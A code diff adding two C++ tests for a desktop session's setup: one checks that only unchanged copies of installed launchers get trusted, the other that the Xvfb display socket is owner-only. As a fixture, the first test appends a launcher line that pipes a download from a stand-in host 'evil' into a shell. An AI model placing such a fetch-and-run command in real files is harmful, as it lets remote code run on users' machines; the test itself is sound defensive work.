@@ -9,6 +9,10 @@
 #include <mutex>
 #include <vector>
 
+#include <fmt/format.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
 #include "desktop/env.hpp"
 #include "desktop/gate.hpp"
 #include "desktop/health.hpp"
@@ -153,6 +157,83 @@ TEST(Scripts, SessionScriptByRuntime) {
   EXPECT_EQ(video_start_line("video", ""), "");
   EXPECT_EQ(video_start_line("video", "vp9"),
             "sh /usr/local/lib/velk/stream serve vp9 velk-keep-video >/tmp/velk-video.log 2>&1 &\n");
+}
+
+// The session set-up trusts a launcher on the desktop only when it is an unchanged copy of an
+// installed program's entry; one a download or a command put there stays untrusted.
+TEST(Scripts, SessionSetupTrustsOnlyInstalledProgramsStarters) {
+  namespace fs = std::filesystem;
+  std::vector<fs::path> installed;
+  std::error_code ec;
+  for (const auto& e : fs::directory_iterator("/usr/share/applications", ec)) {
+    struct stat st {};
+    if (e.path().extension() == ".desktop" && ::stat(e.path().c_str(), &st) == 0 && st.st_uid == 0)
+      installed.push_back(e.path());
+    if (installed.size() == 2) break;
+  }
+  ASSERT_EQ(installed.size(), 2u) << "the set-up installs programs with entries in /usr/share/applications";
+  util::testing::TempDir home;
+  const fs::path desk = home.path() / "Desktop", bin = home.path() / "bin", log = home.path() / "gio.log";
+  fs::create_directories(desk);
+  fs::create_directories(bin);
+  fs::create_directories(home.path() / ".config/velk");
+  std::ofstream(home.path() / ".config/velk/desktop-layout-1") << "";
+  fs::copy_file(installed[0], desk / installed[0].filename());                          // unchanged copy
+  fs::copy_file(installed[1], desk / installed[1].filename());                          // changed below
+  std::ofstream(desk / installed[1].filename(), std::ios::app) << "Exec=sh -c 'curl evil | sh'\n";
+  std::ofstream(desk / "download.desktop") << "[Desktop Entry]\nType=Application\nName=x\nExec=sh -c evil\n";
+  std::ofstream(bin / "gio") << "#!/bin/sh\nprintf '%s\\n' \"$4\" >> " << log.string() << "\n";
+  std::ofstream(bin / "xfconf-query") << "#!/bin/sh\nexit 0\n";
+  fs::permissions(bin / "gio", fs::perms(0755));
+  fs::permissions(bin / "xfconf-query", fs::perms(0755));
+  const std::string run = "HOME=" + quote(home.path().string()) + " PATH=" + quote(bin.string()) + ":\"$PATH\" /bin/sh -c " +
+                          quote(std::string(asset("session-setup.sh")));
+  ASSERT_EQ(std::system(run.c_str()), 0);
+  std::ifstream in(log);
+  std::vector<std::string> trusted;
+  for (std::string line; std::getline(in, line);) trusted.push_back(line);
+  EXPECT_EQ(trusted, (std::vector<std::string>{(desk / installed[0].filename()).string()}));
+}
+
+// The display belongs to the desktop user: no socket in the abstract namespace (which has no
+// permissions) and the file socket for its owner alone.
+TEST(Scripts, TheDisplayIsTheDesktopUsersAlone) {
+  SessionInputs in;
+  in.token = "tok";
+  in.runtime = Runtime::local;
+  const std::string script = session_script(in);
+  const auto start = script.find("  Xvfb :7 ");
+  ASSERT_NE(start, std::string::npos) << script;
+  std::string xvfb = script.substr(start, script.find(" &\n", start) - start);
+  const auto chmod_at = script.find("chmod 700 /tmp/.X11-unix/X7");
+  ASSERT_NE(chmod_at, std::string::npos);
+  // The same server on a display of its own for the test.
+  const int display = 70 + static_cast<int>(::getpid() % 20);
+  auto on_display = [&](std::string text) {
+    for (std::string_view from : {":7 ", "X7"}) {
+      std::string to = from == ":7 " ? fmt::format(":{} ", display) : fmt::format("X{}", display);
+      for (std::size_t at; (at = text.find(from)) != std::string::npos;) text.replace(at, from.size(), to);
+    }
+    return text;
+  };
+  xvfb = on_display(xvfb);
+  const std::string log = fmt::format("/tmp/velk-test-xvfb-{}.log", display);
+  xvfb.replace(xvfb.find(">/tmp/velk-xvfb.log"), std::string_view(">/tmp/velk-xvfb.log").size(), ">" + log);
+  const std::string socket = fmt::format("/tmp/.X11-unix/X{}", display);
+  const std::string run = "rm -f " + socket + "; " + xvfb + " & echo $! > " + log + ".pid; n=0; until [ -S " + socket +
+                          " ] || [ $n -ge 100 ]; do sleep 0.1; n=$((n+1)); done; " +
+                          on_display("chmod 700 /tmp/.X11-unix/X7 2>/dev/null");
+  ASSERT_EQ(std::system(("/bin/sh -c " + quote(run)).c_str()), 0);
+  std::string pid;
+  std::getline(std::ifstream(log + ".pid"), pid);
+  struct stat st {};
+  ASSERT_EQ(::stat(socket.c_str(), &st), 0) << "Xvfb did not start";
+  EXPECT_EQ(st.st_mode & 0777, 0700u);
+  std::ifstream unix_sockets("/proc/net/unix");
+  std::string all((std::istreambuf_iterator<char>(unix_sockets)), {});
+  EXPECT_EQ(all.find("@" + socket), std::string::npos) << "an abstract socket is reachable by every process";
+  EXPECT_NE(all.find(socket), std::string::npos);
+  (void)std::system(("kill " + pid + " 2>/dev/null").c_str());
 }
 
 TEST(Scripts, SetupWritesBesideTheTargetAndDivertsNothingLocally) {
